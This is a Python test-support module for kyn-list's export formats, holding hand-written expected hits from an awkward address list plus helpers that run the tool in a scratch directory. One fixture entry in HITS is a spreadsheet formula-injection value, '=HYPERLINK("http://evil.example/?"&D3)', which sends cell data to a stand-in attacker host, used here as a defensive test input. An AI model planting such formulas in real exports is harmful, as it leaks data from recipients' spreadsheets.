"""What the tests of the export formats share: the list of awkward entries,
the hits that extracting its departments must give, and kyn-list run on it
in a scratch directory of its own.

Each test feeds one format to a real program that reads it and compares
what that program makes of it with HITS below, which is written out by hand
from awkward_list.kyn and never taken from the program's own output.

A test is a script run as  /usr/bin/python3 TEST.py KYN_LIST  (Debian's own
Python, which has the Debian modules the readers need); it prints what did
not match and exits 1, or prints "ok" and exits 0.
"""

import collections
import os
import re
import pathlib
import shutil
import signal
import subprocess
import sys
import tempfile
import traceback

HERE = pathlib.Path(__file__).resolve().parent
AWKWARD_LIST = HERE / "awkward_list.kyn"

# The departments extracted, as typed: qrt twice, whose hits come once in
# every format.
CODES = ["qrt", "bx", "odl", "qrt"]
DISTINCT_CODES = ["qrt", "bx", "odl"]

Hit = collections.namedtuple("Hit", "name department code address")

# Every hit of CODES in awkward_list.kyn. The name is the entry line up to
# its first comma, the department the rest, both without the blanks around
# them; of an address line with two addresses, each department gets the one
# that holds its "@code.". The entries of sjo, fen, fal, mark, kan, qrtx,
# odlx, -1, iana and [192 are no hits, though some of their addresses hold
# "qrt" or "odl".
HITS = [
    Hit("Andersson Anna", "Registraturen", "qrt", "anna.andersson@qrt.kyn.example"),
    Hit("Åkerström-Öhrnäs Åsa-Märta Ingegärd Björklöf Sjögård Hällström Östlund",
        "Mark", "qrt", "asa-marta.akerstrom@qrt.kyn.example"),
    Hit('Öberg "Olle"', "Blåbär; odling, norra", "odl", "olle.oberg@odl.kyn.example"),
    Hit("Lind Karin", "Registraturen", "qrt", "karin.lind@qrt.kyn.example"),
    Hit("Lind Karin", "Registraturen", "bx", "k.lind@bx.kyn.example"),
    Hit("Xerxes", "Arkivet", "bx", "xerxes@bx.kyn.example"),
    Hit("Nyström Stig; Pelle", "Drift\\norr", "bx", "stig.nystrom@bx.kyn.example"),
    Hit("Dahl Dan", "<under bildande>", "odl", "dan.dahl@odl.kyn.example"),
    Hit("Hansson Nils", "Båtvarvet", "qrt", "nils.hansson@qrt.båtvarv.example"),
    Hit("Lind Karin", "Arkivet", "qrt", "KARIN.LIND@qrt.kyn.example"),
    Hit("Ek Åsa", "Registraturen", "qrt", "åsa.ek@qrt.kyn.example"),
    Hit("O'Hara Obi", "Registraturen", "bx", 'o"hara@bx.kyn.example'),
    Hit('=HYPERLINK("http://evil.example/?"&D3)', "+Kansliet", "bx", "(evil)@bx.kyn.example"),
    Hit("-Minus Mia", "-Hemma", "odl", "back\\slash@odl.kyn.example"),
    Hit("Trasig Tor", "Drift", "odl", "tor@odl.kyn.(example)"),
]

# The domain of nils.hansson in its ASCII form (IDNA 2008), as a directory's
# "mail" holds it.
ASCII_DOMAINS = {"qrt.båtvarv.example": "qrt.xn--btvarv-iua.example"}
# What an LDAP directory cannot take, and the LDIF leaves out: the same DN,
# letter case aside, as karin.lind@qrt; a local part that is not ASCII.
NOT_IN_LDIF = {"KARIN.LIND@qrt.kyn.example", "åsa.ek@qrt.kyn.example"}
# An address no mail program reads (mutt would drop "(example)" as a
# comment): left out of the mutt alias, and named.
NOT_IN_MUTT = {"tor@odl.kyn.(example)"}

# Three addresses of departments that are no hits, which mail programs read
# only as the list has them: a domain whose ASCII form is too long (mutt
# refuses the whole alias that holds it, "Bad IDN"), a local part that is a
# quoted string already, and an address literal.
NO_ASCII_DOMAIN = "mats.alby@sjo." + "ö" * 60 + ".se"
QUOTED_ALREADY = '"cilla.citat"@iana.kyn.example'
ADDRESS_LITERAL = "lo@[192.0.2.1]"
# The addresses a mail program could take from the query only as another
# address, or not send to at all: left out of its answer, and named.
NOT_IN_QUERY = NOT_IN_MUTT | {NO_ASCII_DOMAIN}


def entry_of(address):
    """A hit as --query answers it: address, name and department."""
    hit = next(hit for hit in HITS if hit.address == address)
    return (hit.address, hit.name, hit.department)


OLLE = entry_of("olle.oberg@odl.kyn.example")
DAN = entry_of("dan.dahl@odl.kyn.example")
LONG_NAME = entry_of("asa-marta.akerstrom@qrt.kyn.example")
XERXES = entry_of("xerxes@bx.kyn.example")
STIG = entry_of("stig.nystrom@bx.kyn.example")
ASA = entry_of("åsa.ek@qrt.kyn.example")
MIA = entry_of("back\\slash@odl.kyn.example")
KARIN = entry_of("karin.lind@qrt.kyn.example")
KARIN_BX = entry_of("k.lind@bx.kyn.example")

# --query TEXT... and the entries it finds: those whose name, department or
# address holds every text, in any case, the national letters too.
QUERIES = [
    (["öberg"], [OLLE]),  # ö finds Ö
    (["BLÅBÄR"], [OLLE]),  # Å and Ä find å and ä, in the department
    (["ÅKERSTRÖM", "märta"], [LONG_NAME]),
    (["stig;", "norr"], [STIG]),  # each text in another part of the entry
    (["ODL.KYN.EX"], [OLLE, DAN, MIA]),  # in the address; odlx.kyn is not odl.kyn
    (["xerxes"], [XERXES]),  # a name of one word
    (["<under"], [DAN]),
    (["åkerström", "xerxes"], []),  # every text must be held
    (["nobody-by-that-name"], []),
    (["ohrnas"], [LONG_NAME]),  # o and a typed find Ö and ä
    (["asa", "ek"], [ASA]),  # a typed finds Å
    (["åsa"], [LONG_NAME, ASA]),  # å typed finds å and Å, not a
    (["k.lind@bx"], [KARIN_BX]),  # the second address of a line
    (["karin", "registraturen"], [KARIN, KARIN_BX]),  # each address of a line
]


ATOM = r"[A-Za-z0-9!#$%&'*+\-/=?^_`{|}~\u0080-\U0010FFFF]+"
DOT_ATOM = re.compile(rf"{ATOM}(\.{ATOM})*")
QUOTED_STRING = re.compile(r'"([^"\\]|\\.)*"')


def as_mail_programs_read(address):
    """An address as RFC 5322 writes it: a local part that is no dot-atom
    nor a quoted string already in quotes, with a backslash before each
    quote and backslash."""
    local, _, domain = address.rpartition("@")
    if DOT_ATOM.fullmatch(local) or QUOTED_STRING.fullmatch(local):
        return address
    return '"' + re.sub(r'(["\\])', r"\\\1", local) + '"@' + domain


def as_the_query_gives(address):
    """An address as --query answers it: as mail programs read it, and in
    angle brackets where its local part is quoted, which NeoMutt reads as
    an address only there."""
    written = as_mail_programs_read(address)
    return f"<{written}>" if written.startswith('"') else written


def every_entry():
    """Each address of the awkward list with its entry line's name and
    department, as --query without a text lists them: the lines from 24
    on, an address line (one that holds "@") and the line before it."""
    lines = AWKWARD_LIST.read_bytes().decode("utf-8").split("\r\n")[23:]
    entries = []
    for before, line in zip([""] + lines, lines):
        if "@" not in line:
            continue
        name, _, department = before.partition(",")
        for word in re.split(r"[ ,;<>\t]+", line):
            if "@" in word:
                entries.append((word, name.strip(), department.strip()))
    return entries

# The organisation of the vCards' ORG when no settings file names one.
ORGANISATION = "KYN"
LDAP_BASE = "dc=kyn,dc=example"


def surname(name):
    """The list writes the surname first: the name's first word."""
    return name.split(" ", 1)[0]


def given_names(name):
    """The words after the surname; none for a name of one word."""
    return name.split(" ", 1)[1] if " " in name else ""


def hits_of(code):
    return [hit for hit in HITS if hit.code == code]


# The readers may sit in sbin, which a user's PATH may lack.
READER_PATH = os.pathsep.join([os.environ.get("PATH", ""), "/usr/sbin", "/usr/bin"])


class Checks:
    """Collects what did not match, so that one run names every fault."""

    def __init__(self):
        self.failures = []

    def fail(self, message):
        self.failures.append(message)

    def equal(self, what, got, expected):
        if got != expected:
            self.fail(f"{what}:\n    got      {got!r}\n    expected {expected!r}")

    def same_hits(self, what, got, expected):
        """The same rows, each as often, in any order: the readers keep no order."""
        expected = [tuple(row) for row in expected]
        got = [tuple(row) for row in got]
        missing = collections.Counter(expected) - collections.Counter(got)
        extra = collections.Counter(got) - collections.Counter(expected)
        for row in sorted(missing, key=repr):
            self.fail(f"{what}: missing {row!r}")
        for row in sorted(extra, key=repr):
            self.fail(f"{what}: not expected {row!r}")

    def that(self, condition, message):
        if not condition:
            self.fail(message)


class Stop(Exception):
    """A fault after which the test cannot go on."""


class Scratch:
    """A directory of the test's own holding the awkward list as E-MAIL.KYN,
    converted into KYN-LIST.RND; kyn-list is run in it."""

    def __init__(self, kyn_list):
        self.kyn_list = kyn_list
        self.path = pathlib.Path(tempfile.mkdtemp(prefix="kyn-formats-"))
        # The readers keep their state and temporary files here too, and
        # kyn-list its user settings: empty, so the built-in values are in
        # force and the host's settings are not.
        home = {"HOME": self.path, "TMPDIR": self.path,
                "XDG_CONFIG_HOME": self.path / ".config", "XDG_CACHE_HOME": self.path / ".cache",
                "XDG_DATA_HOME": self.path / ".local/share",
                "XDG_STATE_HOME": self.path / ".local/state"}
        settings = self.path / ".config/kyn-list/kyn-list.toml"
        settings.parent.mkdir(parents=True)
        settings.write_text("# The tests' own settings: the built-in values.\n")
        self.env = dict(os.environ, **{name: str(path) for name, path in home.items()},
                        LC_ALL="C.UTF-8", PATH=READER_PATH)

    def make_list(self):
        shutil.copyfile(AWKWARD_LIST, self.path / "E-MAIL.KYN")
        self.kyn("--convert", expect=0)

    def remove(self):
        shutil.rmtree(self.path, ignore_errors=True)

    def run(self, command, timeout=30, expect=None, **options):
        """Runs a program with no terminal and no input, bounded in time."""
        try:
            result = subprocess.run(command, env=self.env, stdin=subprocess.DEVNULL,
                                    capture_output=True, timeout=timeout,
                                    start_new_session=True, **options)
        except subprocess.TimeoutExpired:
            raise Stop(f"{command[0]} took longer than {timeout} s: {command}")
        if expect is not None and result.returncode != expect:
            raise Stop(f"{command} exited {result.returncode}, not {expect}:\n"
                       + result.stderr.decode("utf-8", "replace"))
        return result

    def kyn(self, *arguments, expect=None):
        return self.run([self.kyn_list, "-C", str(self.path), *arguments], expect=expect)

    def extract(self, format_name, codes=CODES):
        """The hits of `codes` on stdout in `format_name`, as bytes."""
        return self.kyn("--extract", "--format", format_name, *codes, expect=0).stdout

    def write(self, name, content):
        path = self.path / name
        if isinstance(content, str):
            content = content.encode("utf-8")
        path.write_bytes(content)
        return path


def crlf_lines(what, raw, checks):
    """The lines of `raw`, which must each end in CR LF with no other CR or
    LF in them."""
    checks.that(raw.endswith(b"\r\n"), f"{what}: the last line does not end in CR LF")
    lines = raw.split(b"\r\n")
    if lines and lines[-1] == b"":
        lines.pop()
    for number, line in enumerate(lines, 1):
        checks.that(b"\r" not in line and b"\n" not in line,
                    f"{what}: line {number} holds a lone CR or LF: {line[:100]!r}")
    return lines


def _stop_on_signal(signum, frame):
    # ctest's timeout and ^C end the test through its clean-up.
    raise SystemExit(f"stopped by signal {signum}")


def run_test(test):
    """Runs `test(scratch, checks)` on the kyn-list named by the first
    argument, reports and exits; the scratch directory is removed whatever
    happens, and a test's own clean-up (a server it started) runs first."""
    if len(sys.argv) != 2:
        sys.exit(f"usage: {sys.argv[0]} KYN_LIST")
    for signum in (signal.SIGTERM, signal.SIGINT, signal.SIGHUP):
        signal.signal(signum, _stop_on_signal)
    checks = Checks()
    scratch = None
    try:
        scratch = Scratch(sys.argv[1])
        scratch.make_list()
        test(scratch, checks)
    except Stop as stop:
        checks.fail(str(stop))
    except Exception:
        checks.fail(traceback.format_exc())
    finally:
        if scratch is not None:
            scratch.remove()
    if checks.failures:
        for failure in checks.failures:
            print("FAIL:", failure)
        sys.exit(1)
    print("ok")
